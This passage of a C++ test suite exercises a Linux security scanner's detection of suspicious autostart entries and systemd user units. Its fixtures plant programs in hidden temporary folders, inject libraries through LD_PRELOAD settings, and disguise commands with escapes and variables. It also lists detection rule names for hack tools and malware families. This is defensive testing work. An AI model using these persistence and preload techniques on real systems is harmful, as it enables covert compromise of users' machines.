        jobs.emplace_back(linux.temp.write("home/.config/systemd/user/form" + n + ".service",
                                           "[Service]\nExecStart=" + execStart(forms[i].words) + "\n"),
                          i);
        controls.emplace_back(linux.temp.write("home/.config/systemd/user/control" + n + ".service",
                                               "[Service]\nExecStart=" + execStart(forms[i].control) + "\n"),
                              i);
    }
    // bash runs the program its $'…' spells out: no missing "$/usr/bin/true".
    const URL spelled = linux.entry("home/.config/autostart/spelled.desktop", exec({"bash", "-c", "$'/usr/bin/true'"}));
    const auto result = linux.scan();
    EXPECT_EQ(itemAt(result, spelled), nullptr);
    for (const auto& [url, i] : jobs) {
        SCOPED_TRACE(forms[i].name + ": " + url.filename().native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->badge, "high") << item->reason;
        EXPECT_NE(item->reason.find(S::whyTemporaryProgram(program.native())), std::string::npos) << item->reason;
        EXPECT_NE(item->reason.find(std::string(S::whyUnsigned)), std::string::npos) << item->reason;
        const bool managersVariable =
            url.extension() == ".service" && forms[i].words[2].find("${") != std::string::npos;
        EXPECT_EQ(item->tags.at("checks").find(S::checkUntoldCommand) != std::string::npos,
                  !forms[i].told || managersVariable)
            << item->tags.at("checks");
        EXPECT_EQ(SecurityScanner::watchFindings(url, linux.options)->second, "high");
    }
    for (const auto& [url, i] : controls) {
        SCOPED_TRACE(forms[i].name + ": " + url.filename().native());
        EXPECT_EQ(itemAt(result, url), nullptr);
    }
}

// A line past a bound of its reading is unclear and says why, never clean:
// names after a cd by the thousand, each looked for there. The same cd seventy
// times over is no bound: the line is read whole and judged by the file it runs.
TEST(SecurityScannerLinux, ALinePastABoundOfItsReadingIsUnclearAndSaysWhy) {
    Linux linux;
    const URL program = linux.program("shm/.x/upd");
    linux.options.check = [&](const URL& url, bool) {
        return url == program ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const std::string cd = "cd " + test::shellWord(program.parent_path().native()) + " && ";
    std::string cds;
    for (int i = 0; i < 71; ++i) cds += cd;
    std::string names;
    for (std::size_t i = 0; i <= platform::diskLooksLimit; ++i) names += " n" + std::to_string(i);
    const URL repeated = linux.entry("home/.config/autostart/cds.desktop", "sh -c " + test::execArgument(cds + "prlimit sh upd"));
    const URL past = linux.entry("home/.config/autostart/names.desktop",
                                 "sh -c " + test::execArgument(cd + "prlimit" + names + " upd"));
    const auto result = linux.scan();
    ASSERT_TRUE(itemAt(result, repeated));
    EXPECT_EQ(itemAt(result, repeated)->badge, "high");
    EXPECT_NE(itemAt(result, repeated)->reason.find(S::whyTemporaryProgram(program.native())), std::string::npos);
    ASSERT_TRUE(itemAt(result, past));
    EXPECT_EQ(itemAt(result, past)->category, S::checkUntoldCommand);
    const std::string why = S::whyUntoldCommandPastBounds("|");
    EXPECT_EQ(itemAt(result, past)->reason.find(why.substr(0, why.find('|'))), 0u) << itemAt(result, past)->reason;
}

// A unit's program is judged where its specifiers put it: a user unit's %h
// is the user's home. One the check can't work out leaves the line untold.
TEST(SecurityScannerLinux, AUnitsSpecifiersAreWorkedOutBeforeItsProgramIsJudged) {
    Linux linux;
    const URL tallyho = linux.program("home/bin/tallyho");
    const URL present = linux.temp.write("home/.config/systemd/user/tallyho.service",
                                         "[Service]\nExecStart=%h/bin/tallyho --sync\n");
    const URL unknown = linux.temp.write("home/.config/systemd/user/odd.service",
                                         "[Service]\nExecStart=%h/bin/tallyho --id=%z\n");
    linux.options.check = [](const URL&, bool) { return SignatureStatus::unsigned_(); };
    const auto result = linux.scan();
    ASSERT_TRUE(itemAt(result, present));
    EXPECT_EQ(itemAt(result, present)->tags.at("program"), tallyho.native());
    EXPECT_EQ(itemAt(result, present)->tags.at("checks").find(S::checkMissingProgram), std::string::npos)
        << itemAt(result, present)->tags.at("checks");
    ASSERT_TRUE(itemAt(result, unknown));
    EXPECT_EQ(itemAt(result, unknown)->category, S::checkUntoldCommand);
    EXPECT_EQ(itemAt(result, unknown)->reason, S::whyUntoldCommand("%h/bin/tallyho --id=%z"));
}

// A stock unit whose program is absent on purpose (its conditions keep it from
// starting) is no alarm while the package database vouches for it unchanged.
TEST(SecurityScannerLinux, StockUnitsTheSystemVouchesForAreNotFlaggedForAMissingProgram) {
    Linux linux;
    const URL stock = linux.temp.write("etc/systemd/system/rc-local.service",
                                       "[Unit]\nConditionFileIsExecutable=/etc/rc.local\n[Service]\n"
                                       "ExecStart=/nonexistent/orvo-test/rc.local start\n");
    const URL changed = linux.temp.write("etc/systemd/system/quotaon.service",
                                         "[Service]\nExecStart=/nonexistent/orvo-test/quotaon -aug\n");
    const URL own = linux.temp.write("home/.config/systemd/user/mine.service",
                                     "[Service]\nExecStart=/nonexistent/orvo-test/mine\n");
    linux.options.check = [&](const URL& url, bool) {
        if (url == changed) return SignatureStatus::invalid("changed since package quota installed it");
        if (url == own) return SignatureStatus::unsigned_();
        return SignatureStatus::apple();
    };
    const auto result = linux.scan();
    EXPECT_EQ(itemAt(result, stock), nullptr);
    ASSERT_TRUE(itemAt(result, changed));
    EXPECT_EQ(itemAt(result, changed)->category, S::checkMissingProgram);
    ASSERT_TRUE(itemAt(result, own));
    EXPECT_EQ(itemAt(result, own)->category, S::checkMissingProgram);
}

// An app that fails its signature and matches a rule is one finding with both
// checks, rated by the worse.
TEST(SecurityScannerLinux, AFileSeveralPassesReportIsListedOnce) {
    Linux linux;
    linux.options.useRules = true;
    linux.options.rulesFolder = linux.temp.write("rules/test.yar", markerRule).parent_path();
    const URL image = linux.program("home/Applications/Tool.AppImage", "..MALWARE-MARKER..");
    linux.options.check = [&](const URL& url, bool) {
        return url == image ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const auto result = linux.scan();
    ASSERT_EQ(std::count_if(result.items.begin(), result.items.end(), [&](const ScanItem& item) { return item.url == image; }),
              1);
    const ScanItem* item = itemAt(result, image);
    EXPECT_EQ(item->category, S::checkKnownMalware);
    EXPECT_EQ(item->badge, "high");
    EXPECT_EQ(item->tags.at("severity"), "high");
    EXPECT_EQ(item->tags.at("checks"), std::string(S::checkUnsignedApp) + ", " + std::string(S::checkKnownMalware));
    EXPECT_EQ(item->tags.at("rule"), "marker, marker2");
    EXPECT_TRUE(item->reason.starts_with(std::string(S::whyUnsigned) + " "));
}

// Heuristic rules (suspicious traits, hack tools, generic patterns) make a file
// suspicious; only a rule naming a family makes it known malware.
TEST(SecurityScannerLinux, HeuristicRuleHitsAreSuspiciousAndFamilyRulesKnownMalware) {
    Linux linux;
    linux.options.useRules = true;
    linux.options.rulesFolder =
        linux.temp
            .write("rules/test.yar",
                   "rule SUSP_Marker {\n meta:\n  description = \"Detects a suspicious marker\"\n"
                   " strings:\n  $a = \"SUSPECT-MARKER\"\n condition:\n  $a\n}\n"
                   "rule HKTL_Marker {\n strings:\n  $a = \"SUSPECT-MARKER\"\n condition:\n  $a\n}\n"
                   "rule MAL_Family_Marker {\n meta:\n  description = \"Family X backdoor\"\n"
                   " strings:\n  $a = \"FAMILY-MARKER\"\n condition:\n  $a\n}\n")
            .parent_path();
    const URL suspect = linux.program("home/.local/bin/suspect", "SUSPECT-MARKER");
    const URL both = linux.program("home/.local/bin/both", "SUSPECT-MARKER FAMILY-MARKER");
    const auto result = linux.scan();
    ASSERT_TRUE(itemAt(result, suspect));
    EXPECT_EQ(itemAt(result, suspect)->category, S::checkSuspiciousRule);
    EXPECT_EQ(itemAt(result, suspect)->badge, "medium");
    EXPECT_EQ(itemAt(result, suspect)->reason,
              S::whyKnownMalware("SUSP_Marker", std::nullopt, "Detects a suspicious marker", suspect.native()));
    ASSERT_TRUE(itemAt(result, both));
    EXPECT_EQ(itemAt(result, both)->category, S::checkKnownMalware);
    EXPECT_EQ(itemAt(result, both)->badge, "high");
    EXPECT_EQ(itemAt(result, both)->reason,
              S::whyKnownMalware("MAL_Family_Marker", std::nullopt, "Family X backdoor", both.native()));

    struct Case {
        std::string rule;
        std::optional<std::string> description;
        bool heuristic;
    };
    const Case cases[] = {
        {"SUSP_ELF_Anomaly", std::nullopt, true},
        {"HKTL_Mimikatz", std::nullopt, true},
        {"PUA_Crypto_Mining", std::nullopt, true},
        {"Generic_Shellcode_Loader", std::nullopt, true},
        {"WEBSHELL_PHP_Generic", std::nullopt, true},
        {"Linux_Tool_X", std::string("Detects suspicious use of a tool"), true},
        {"APT_Turla_Penquin", std::string("Detects Turla Penquin backdoor"), false},
        {"MAL_Xorddos", std::nullopt, false},
        {"Mirai_Botnet_Malware", std::string("Mirai bot"), false},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SecurityScanner::isHeuristicRule(c.rule, c.description), c.heuristic) << c.rule;
}

// A program in a folder this account can't enter (a root's script a system
// unit names) may well be there: it is no missing program, while one truly
// absent still is. CI runs as root, whom no folder keeps out: the judging
// runs in a child that has become nobody.
TEST(SecurityScannerLinux, AProgramInAFolderThisAccountCantEnterIsNotCalledMissing) {
    test::TempFolder temp;
    const URL locked = temp.folder("locked");
    const URL script = temp.write("locked/backup.sh", "#!/bin/sh\n");
    const URL home = temp.folder("home");
    ::chmod(locked.c_str(), 0);
    const pid_t child = ::fork();
    ASSERT_NE(child, -1);
    if (child == 0) {
        if (::geteuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0)) ::_exit(3);
        struct stat st {};
        if (::stat(script.c_str(), &st) == 0 || errno != EACCES) ::_exit(4); // not kept out after all
        auto missing = [&](const std::string& program) {
            const auto findings = SecurityScanner::locationFindings(program, false, home, {});
            return std::any_of(findings.begin(), findings.end(),
                               [](const auto& finding) { return finding.check == S::checkMissingProgram; });
        };
        int code = 0;
        if (missing(script.native())) code = 1;
        // The test's folders are root's, which nobody can't enter either: one
        // truly absent is looked for where anyone may look.
        if (!missing("/orvo-test-absent-" + std::to_string(::getpid()))) code = 2;
        ::_exit(code);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ::chmod(locked.c_str(), 0700);
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0) << "1: called missing, 2: an absent one not, 3: no nobody, 4: not kept out";
}

// A user's own files never fail the check: scripts that can't be looked at (a
// folder that is a link to itself, a link to itself, a name too long) leave
// their entry's line unclear, an entry whose reading fails in a way nothing
// foresaw is unclear too, and the entries beside them are judged as ever.
TEST(SecurityScannerLinux, AUsersOwnFilesNeverFailTheCheck) {
    Linux linux;
    const URL loop = linux.temp / "home/loop";
    fs::create_directories(loop.parent_path());
    fs::create_directory_symlink(loop, loop);
    const URL selfLink = linux.temp / "home/self.sh";
    fs::create_symlink(selfLink, selfLink);
    const URL tooLong = linux.temp / ("home/" + std::string(300, 'n') + ".sh");
    const URL looped = linux.temp.write("home/.config/systemd/user/looped.service",
                                        "[Service]\nExecStart=/bin/sh " + test::unitArgument((loop / "x.sh").native()) + "\n");
    const URL sourced = linux.entry("home/.config/autostart/sourced.desktop",
                                    "sh -c " + test::execArgument(". " + test::shellWord(selfLink.native()) + "; sleep 5"));
    const URL launcher = linux.entry("home/.local/share/applications/long.desktop", "sh " + test::execArgument(tooLong.native()));
    const URL program = linux.program("x");
    const URL flagged = linux.entry("home/.config/autostart/x.desktop", test::execArgument(program.native()));
    const URL odd = linux.entry("home/.local/share/applications/odd.desktop", "/bin/true");
    auto readApp = linux.options.readApp;
    linux.options.readApp = [readApp, odd](const URL& entry, const SecurityOptions& options) -> std::optional<SecurityApp> {
        if (entry == odd) throw std::runtime_error("unforeseen");
        return readApp(entry, options);
    };

    ScanContext::Snapshot result;
    ASSERT_NO_THROW(result = linux.scan());
    for (const URL& url : {looped, sourced, launcher, odd}) {
        ASSERT_TRUE(itemAt(result, url)) << url;
        EXPECT_NE(itemAt(result, url)->tags.at("checks").find(S::checkUntoldCommand), std::string::npos)
            << itemAt(result, url)->tags.at("checks");
    }
    EXPECT_EQ(itemAt(result, odd)->category, S::checkUntoldCommand);
    EXPECT_EQ(itemAt(result, odd)->reason, S::whyUntoldCommand(odd.native()));
    ASSERT_TRUE(itemAt(result, flagged));
    EXPECT_EQ(itemAt(result, flagged)->category, S::checkTemporaryProgram);

    // The watch of new items judges them the same way, and never fails.
    EXPECT_EQ(SecurityScanner::watchFindings(odd, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
    EXPECT_NO_THROW(SecurityScanner::watchFindings(looped, linux.options));
    EXPECT_NO_THROW(SecurityScanner::watchFindings(sourced, linux.options));
}

// A unit's program is judged where its manager finds it: "${NAME}" stands for
// the unit's own Environment= value, C escapes are undone, and ":" keeps the
// variable as written, a name no file answers to, never an unclear line.
TEST(SecurityScannerLinux, AUnitsVariablesAndEscapesAreWorkedOutBeforeItsProgramIsJudged) {
    Linux linux;
    const URL program = linux.program("x");
    const std::string setting = "Environment=" + test::unitArgument("P=" + program.native()) + "\n";
    const URL braced = linux.temp.write("home/.config/systemd/user/braced.service",
                                        "[Service]\n" + setting + "ExecStart=/usr/bin/nohup ${P}\n");
    std::string escaped;
    for (const char c : test::unitArgument(program.native())) escaped += c == '/' ? std::string("\\x2f") : std::string(1, c);
    const URL hexed = linux.temp.write("home/.config/systemd/user/hexed.service",
                                       "[Service]\nExecStart=/usr/bin/nohup " + escaped + "\n");
    const URL literal = linux.temp.write("home/.config/systemd/user/literal.service",
                                         "[Service]\n" + setting + "ExecStart=:/usr/bin/nohup ${P}\n");
    const auto result = linux.scan();
    for (const URL& url : {braced, hexed}) {
        ASSERT_TRUE(itemAt(result, url)) << url;
        EXPECT_EQ(itemAt(result, url)->category, S::checkTemporaryProgram);
        EXPECT_EQ(itemAt(result, url)->tags.at("program"), program.native());
        EXPECT_EQ(itemAt(result, url)->tags.at("checks"), std::string(S::checkTemporaryProgram));
    }
    ASSERT_TRUE(itemAt(result, literal));
    EXPECT_EQ(itemAt(result, literal)->tags.at("program"), "${P}");
    // The program the setting names is still one the unit's lines run with,
    // and judged, the file in a temporary folder first.
    EXPECT_EQ(itemAt(result, literal)->tags.at("checks"),
              std::string(S::checkTemporaryProgram) + ", " + std::string(S::checkMissingProgram));
}

namespace {

std::size_t occurrences(const std::string& text, const std::string& part) {
    std::size_t count = 0;
    for (auto at = text.find(part); at != std::string::npos; at = text.find(part, at + part.size())) ++count;
    return count;
}

// A megabyte: a line of it still fits the largest job file read (1 MiB).
constexpr std::size_t megabyte = 1000 * 1000;

// An Exec line of `program` followed by `count` words, the i-th made by `word`,
// a megabyte long where `count` is zero (as many words as fill it).
std::string longExec(const std::string& program, std::size_t count, const std::function<std::string(std::size_t)>& word) {
    std::string exec = program;
    for (std::size_t i = 0; count ? i < count : exec.size() < megabyte; ++i) exec += " " + test::execArgument(word(i));
    return exec;
}

} // namespace

// A file a line names over and over is one file judged: each check it fails
// is one finding, named once, whether the line hands it on or runs it.
TEST(SecurityScannerLinux, AFileALineNamesAThousandTimesIsOneFindingPerCheck) {
    Linux linux;
    const URL upd = linux.program("shm/.x/upd");
    linux.options.check = [&](const URL& url, bool) {
        return url == upd ? SignatureStatus::unsigned_() : SignatureStatus::apple();
    };
    const std::string path = upd.native();
    std::string shellLine;
    for (int i = 0; i < 1000; ++i) shellLine += test::shellWord(path) + "; ";
    const URL handed = linux.entry("home/.config/autostart/handed.desktop",
                                   longExec("some-runner", 1000, [&](std::size_t) { return path; }));
    const URL run = linux.entry("home/.config/autostart/run.desktop", "sh -c " + test::execArgument(shellLine));
    const auto result = linux.scan();
    for (const URL& url : {handed, run}) {
        SCOPED_TRACE(url.native());
        const ScanItem* item = itemAt(result, url);
        ASSERT_TRUE(item);
        EXPECT_EQ(item->badge, "high");
        EXPECT_EQ(occurrences(item->reason, S::whyTemporaryProgram(path)), 1u);
        EXPECT_EQ(occurrences(item->reason, std::string(S::whyUnsigned)), 1u);
        EXPECT_EQ(occurrences(item->reason, S::whyHiddenProgram(path)), 1u);
        EXPECT_EQ(occurrences(item->tags.at("checks"), std::string(S::checkTemporaryProgram)), 1u);
    }
}

// A line of a megabyte is judged in bounded work: no more files than the
// limit are looked at, each once, and one finding counts the rest, so the
// item is never passed as clean. Whether the rest lie in a temporary folder
// decides that finding's severity.
TEST(SecurityScannerLinux, AMegabyteLineIsJudgedForAtMostTheLimitOfFiles) {
    Linux linux;
    constexpr std::size_t limit = SecurityScanner::filesJudgedLimit;
    const URL runner = linux.program("usr/bin/some-runner");
    // 1 MiB of files in a temporary folder, the first hundred there.
    std::size_t handedCount = 0;
    const std::string exec = longExec("some-runner", 0, [&](std::size_t i) {
        ++handedCount;
        const std::string path = (linux.temp / "shm/f" / std::to_string(i)).native();
        if (i < 100) linux.program("shm/f/" + std::to_string(i));
        return path;
    });
    const URL temporary = linux.entry("home/.config/autostart/temporary.desktop", exec);
    // 1 MiB of folders on env's search path, none of them there.
    std::string folders;
    std::size_t folderCount = 0;
    for (; folders.size() < megabyte; ++folderCount) folders += "/nonexistent/f" + std::to_string(folderCount) + ":";
    folders.pop_back();
    const URL searched = linux.temp.write("home/.config/systemd/user/searched.service",
                                          "[Service]\nExecStart=/usr/bin/env " + test::unitArgument("PATH=" + folders) +
                                              " upd\n");
    std::map<std::string, std::size_t> checked;
    linux.options.check = [&](const URL& url, bool) {
        ++checked[url.native()];
        return SignatureStatus::apple();
    };
    const auto result = linux.scan();

    const ScanItem* many = itemAt(result, temporary);
    ASSERT_TRUE(many);
    // The runner and the first files after it, each checked once.
    EXPECT_EQ(checked.size(), limit);
    EXPECT_EQ(checked[runner.native()], 1u);
    for (const auto& [file, times] : checked) EXPECT_EQ(times, 1u) << file;
    // One sentence for the files that fail one check, with their count.
    EXPECT_EQ(occurrences(many->reason, "The program sits in a temporary folder"), 1u);
    EXPECT_NE(many->reason.find(S::whyTemporaryProgram(runner.native()) + " " +
                                S::sameForMoreFiles(static_cast<int64_t>(limit - 1))),
              std::string::npos);
    EXPECT_NE(many->reason.find(S::whyTooManyFiles(static_cast<int64_t>(handedCount + 1 - limit), true)),
              std::string::npos);
    EXPECT_EQ(many->badge, "high");
    EXPECT_NE(many->tags.at("checks").find(S::checkTooManyFiles), std::string::npos);

    const ScanItem* untold = itemAt(result, searched);
    ASSERT_TRUE(untold);
    EXPECT_EQ(untold->category, S::checkUntoldCommand);
    EXPECT_EQ(untold->badge, "medium");
    EXPECT_EQ(occurrences(untold->reason, "points at a program that doesn't exist"), 1u);
    EXPECT_NE(untold->reason.find(S::sameForMoreFiles(static_cast<int64_t>(limit - 1))), std::string::npos);
    // The megabyte line is shown in part, saying how much more there is: the
    // pane lays out a page, not a megabyte.
    EXPECT_LT(untold->reason.size(), 8u * 1024);
    EXPECT_NE(untold->reason.find(" more characters). Check that you know it."), std::string::npos);
    // The candidates past the limit, and env itself: a program it names.
    EXPECT_NE(untold->reason.find(S::whyTooManyFiles(static_cast<int64_t>(folderCount + 1 - limit), false)),
              std::string::npos);
    EXPECT_EQ(occurrences(untold->tags.at("program"), "/nonexistent/"), limit);

    // The menu bar's watch judges them alike.
    EXPECT_EQ(SecurityScanner::watchFindings(temporary, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkTemporaryProgram), "high"}));
    EXPECT_EQ(SecurityScanner::watchFindings(searched, linux.options),
              (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
}

// Where the kernel reaches a path is worked out a folder at a time, each
// folder kept as its name below its parent's record: 256 paths of 2,000
// folders that aren't there, and a chain of two hundred folders that is,
// cost records of a few bytes a folder, where every beginning of each path
// kept whole would hold a gigabyte. Each path reaches where the kernel does:
// through a linked folder or file, ".." from where a link leads, nothing
// below a file or a folder that isn't there or a link to itself.
TEST(SecurityScannerLinux, APathIsReachedAFolderAtATimeItsFoldersKeptAsNames) {
    test::TempFolder temp;
    const std::string t = temp.path().native();
    const std::string file = temp.write("real/sub/file", "x").native();
    fs::create_directory_symlink(temp / "real/sub", temp / "lnk");
    fs::create_symlink(file, temp / "flink");
    fs::create_symlink(temp / "loop", temp / "loop");
    // A folder at a time: the library's making of every folder on the way gives up long before the system does.
    std::string chain = t + "/chain";
    ASSERT_EQ(::mkdir(chain.c_str(), 0700), 0);
    for (int i = 0; i < 200; ++i) ASSERT_EQ(::mkdir((chain += "/a").c_str(), 0700), 0);
    std::ofstream(chain + "/f") << "x";
    struct Case {
        std::string path;
        security_detail::Reaching::Place reached;
    };
    const std::vector<Case> cases{
        {file, {file, true}},
        {t + "/lnk/file", {file, true}},
        {t + "/lnk/../sub/file", {file, true}},
        {t + "/lnk/../gone", {t + "/real/gone", false}},
        {t + "/flink", {file, true}},
        {t + "/lnk/", {t + "/real/sub", true}},
        {t + "/lnk/.", {t + "/real/sub", true}},
        {t + "/gone/deeper/x", {t + "/gone/deeper/x", false}},
        {file + "/x", {file + "/x", false}},
        {file + "/.", {file, false}},
        {t + "/loop/x", {t + "/loop/x", false}},
        {chain + "/f", {chain + "/f", true}},
        {"upd", {"upd", false}},
    };
    security_detail::Reaching reaching;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.path);
        const auto place = reaching(c.path);
        EXPECT_EQ(place.path, c.reached.path);
        EXPECT_EQ(place.there, c.reached.there);
    }
    // A record a folder looked at: the chain's two hundred among them.
    EXPECT_LT(reaching.folders(), 250u);
    EXPECT_LT(reaching.held(), 128 * reaching.folders());

    // Paths of 4 KB that aren't there: one record each, whatever their depth.
    const std::size_t before = reaching.held();
    for (int i = 0; i < 256; ++i) {
        std::string deep = t + "/deep" + std::to_string(i);
        while (deep.size() < 4000) deep += "/a";
        const auto place = reaching(deep + "/upd");
        EXPECT_FALSE(place.there);
        EXPECT_EQ(place.path, deep + "/upd");
    }
    EXPECT_LT(reaching.held() - before, 256u * 128);
}

namespace {

// A chain of `depth` folders "a" below `top`, each made from the one above
// (the library's making of them from the root again and again would take
// longer than the test); its deepest folder's path.
std::string plantChain(const URL& top, int depth) {
    fs::create_directories(top);
    std::string path = top.native();
    int folder = ::open(path.c_str(), O_PATH | O_DIRECTORY | O_CLOEXEC);
    for (int i = 0; i < depth && folder >= 0; ++i) {
        EXPECT_EQ(::mkdirat(folder, "a", 0700), 0);
        const int below = ::openat(folder, "a", O_PATH | O_DIRECTORY | O_CLOEXEC);
        ::close(folder);
        folder = below;
        path += "/a";
    }
    if (folder >= 0) ::close(folder);
    return path;
}

} // namespace

// Folders planted deep, that are there: each is looked at once, from the
// one above it, and one reaching looks at no more folders than a reading
// looks at the disk. Past that it is past its bounds: the paths after stay
// as text, and the entry that names them is judged as a line that doesn't
// tell, never as clean. A link is followed from the folder it is in, and no
// more of them on one way than the kernel follows. A stop asked while it
// looks is heard at the next look.
TEST(SecurityScannerLinux, DeepPlantedFoldersAreReachedWithinTheLooksOfAReading) {
    test::TempFolder temp;
    const std::string t = temp.path().native();
    const std::string chain = plantChain(temp / "planted", 1000);
    std::ofstream(chain + "/upd") << "#!/bin/sh\n";
    // Folders that aren't there, each a look of its own: with the chain, more than a reading's.
    std::vector<std::string> missing;
    for (std::size_t i = 0; i + 1000 < security_detail::Reaching::looksLimit + 100; ++i)
        missing.push_back(t + "/m" + std::to_string(i) + "/upd");
    temp.write("real/sub/file", "x");
    fs::create_directory_symlink("real/sub", temp / "rel");
    // "l41" leads through 41 links to "real", "l40" through 40.
    fs::create_directory_symlink(temp / "real", temp / "l1");
    for (int i = 2; i <= 41; ++i) fs::create_directory_symlink("l" + std::to_string(i - 1), temp / ("l" + std::to_string(i)));

    std::size_t heard = 0;
    security_detail::Reaching reaching([&](std::size_t looks) { heard = looks; });
    // Within the looks: where the kernel goes.
    EXPECT_EQ(reaching(t + "/rel/file").path, t + "/real/sub/file");
    EXPECT_TRUE(reaching(t + "/l40/sub/file").there) << "40 links on the way";
    EXPECT_FALSE(reaching(t + "/l41/sub/file").there) << "41: too many, though the last 40 were followed before";
    const std::size_t before = reaching.looks();
    const auto deep = reaching(chain + "/upd");
    EXPECT_EQ(deep.path, chain + "/upd");
    EXPECT_TRUE(deep.there);
    EXPECT_EQ(reaching.looks() - before, 1001u) << "the chain's folders and the one it hangs in, each once";
    EXPECT_EQ(reaching(chain + "/upd").path, chain + "/upd");
    EXPECT_EQ(reaching.looks() - before, 1001u) << "looked at once";
    EXPECT_FALSE(reaching.pastBounds());

    // Past the looks: the rest stays as text, not there.
    for (const auto& path : missing) reaching(path);
    EXPECT_TRUE(reaching.pastBounds());
    EXPECT_EQ(reaching.looks(), security_detail::Reaching::looksLimit);
    EXPECT_EQ(heard, reaching.looks());
    const auto past = reaching(t + "/real/sub/../other/x");
    EXPECT_EQ(past.path, t + "/real/other/x");
    EXPECT_FALSE(past.there);
    EXPECT_LE(reaching.folders(), security_detail::Reaching::looksLimit + 1);
    EXPECT_LT(reaching.held(), 128 * reaching.folders());

    // A stop asked at a look is heard at the next.
    std::stop_source stop;
    security_detail::Reaching stopped([&](std::size_t looks) {
        if (looks == 500) stop.request_stop();
    });
    {
        CancellationScope scope(stop.get_token());
        EXPECT_THROW(stopped(chain + "/upd"), CancellationError);
    }
    EXPECT_EQ(stopped.looks(), 500u);

    // An autostart entry naming them, where no temporary folder is: it doesn't tell what it runs.
    Linux linux;
    std::string exec = "some-runner " + test::execArgument(chain + "/upd");
    for (const auto& path : missing) exec += " " + test::execArgument(path);
    const URL entry = linux.entry("home/.config/autostart/planted.desktop", exec);
    SecurityOptions options = linux.options;
    options.temporaryFolders = {(linux.temp / "shm").native()};
    const auto programs = security_detail::jobPrograms(entry, options);
    ASSERT_TRUE(programs);
    EXPECT_FALSE(programs->told);
    EXPECT_TRUE(programs->pastBounds);
    EXPECT_EQ(SecurityScanner::watchFindings(entry, options),
              (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
}

// A stop while a long line's files are judged ends the scan at the next file:
// the entry being judged is reported not at all, the one before it whole.
TEST(SecurityScannerLinux, AStopWhileOneEntryIsJudgedEndsTheScanAndReportsNothingOfIt) {
    Linux linux;
    const URL first = linux.entry("home/.config/autostart/a.desktop",
                                  test::execArgument(linux.program("shm/upd").native()));
    const URL huge = linux.entry("home/.config/autostart/b.desktop", longExec("some-runner", 100, [&](std::size_t i) {
                                     return linux.program("shm/f/" + std::to_string(i)).native();
                                 }));
    std::stop_source stop;
    std::size_t checksOfHuge = 0, afterStop = 0;
    linux.options.check = [&](const URL& url, bool) {
        if (stop.stop_requested()) ++afterStop;
        if (url.parent_path() == linux.temp / "shm/f" && ++checksOfHuge == 3) stop.request_stop();
        return SignatureStatus::unsigned_();
    };
    SecurityScanner scanner(linux.options, linux.launchd());
    ScanContext context{Scope(), Exclusions()};
    {
        CancellationScope scope(stop.get_token());
        EXPECT_THROW(scanner.scan(context), CancellationError);
    }
    const auto result = context.snapshot();
    EXPECT_EQ(checksOfHuge, 3u);
    EXPECT_EQ(afterStop, 0u);
    EXPECT_TRUE(itemAt(result, first));
    EXPECT_FALSE(itemAt(result, huge));
    EXPECT_EQ(result.items.size(), 1u);
}

// A service runs more than its first ExecStart: every Exec line of it, with
// the settings its Environment= and EnvironmentFile= give, in its
// WorkingDirectory=; a desktop entry runs its line in its Path=. Each is
// judged as the command is, beside the same forms naming only the system's
// programs, which stay clean.
TEST(SecurityScannerLinux, EveryLineASessionJobRunsIsJudged) {
    Linux linux;
    const URL upd = linux.program(".x/upd");
    const std::string x = upd.parent_path().native();
    linux.temp.write(".x/e.so", "");
    linux.temp.write(".x/env", "# loaded for the service\nLD_PRELOAD=" + x + "/e.so\n");
    const std::string u = test::unitArgument(upd.native());
    struct Case {
        std::string name;
        std::string file; // below home/.config
        std::string text;
        bool flagged;
    };
    const std::string service = "[Service]\n";
    const std::vector<Case> cases{
        {"ExecStartPre", "systemd/user/pre.service", service + "ExecStartPre=" + u + "\nExecStart=/usr/bin/true\n", true},
        {"ExecStartPost", "systemd/user/post.service", service + "ExecStart=/usr/bin/true\nExecStartPost=" + u + "\n", true},
        {"ExecStop", "systemd/user/stop.service", service + "ExecStart=/usr/bin/true\nExecStop=-" + u + "\n", true},
        {"a oneshot's second ExecStart", "systemd/user/oneshot.service",
         service + "Type=oneshot\nExecStart=/usr/bin/true\nExecStart=" + u + "\n", true},
        {"a preloaded library", "systemd/user/preload.service",
         service + "Environment=" + test::unitArgument("LD_PRELOAD=" + x + "/e.so") + "\nExecStart=/usr/bin/true\n", true},
        {"an environment file that preloads one", "systemd/user/envfile.service",
         service + "EnvironmentFile=" + x + "/env\nExecStart=/usr/bin/true\n", true},
        // The manager takes a folder's or a file's name as it stands, blanks and all.
        {"a working folder", "systemd/user/folder.service",
         service + "WorkingDirectory=" + x + "\nExecStart=/usr/bin/prlimit ./upd\n", true},
        {"an autostart entry's Path=", "autostart/path.desktop",
         "[Desktop Entry]\nType=Application\nName=Path\nPath=" + x + "\nExec=/usr/bin/prlimit ./upd\n", true},
        {"the system's ExecStartPre", "systemd/user/pre-ok.service",
         service + "ExecStartPre=/usr/bin/true\nExecStart=/usr/bin/true\nExecStop=/usr/bin/true\n", false},
        {"the system's settings", "systemd/user/set-ok.service",
         service + "Environment=LANG=C\nEnvironmentFile=-/etc/orvo-clean-no-such-file\nExecStart=/usr/bin/true\n",
         false},
        {"the system's working folder", "systemd/user/folder-ok.service",
         service + "WorkingDirectory=/usr/bin\nExecStart=/usr/bin/prlimit ./true\n", false},
        {"the system's Path=", "autostart/path-ok.desktop",
         "[Desktop Entry]\nType=Application\nName=Path\nPath=/usr/bin\nExec=/usr/bin/prlimit ./true\n", false},
    };
    std::vector<URL> jobs;
    for (const auto& c : cases) jobs.push_back(linux.temp.write("home/.config/" + c.file, c.text));
    const auto result = linux.scan();
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].name);
        const ScanItem* item = itemAt(result, jobs[i]);
        if (!cases[i].flagged) {
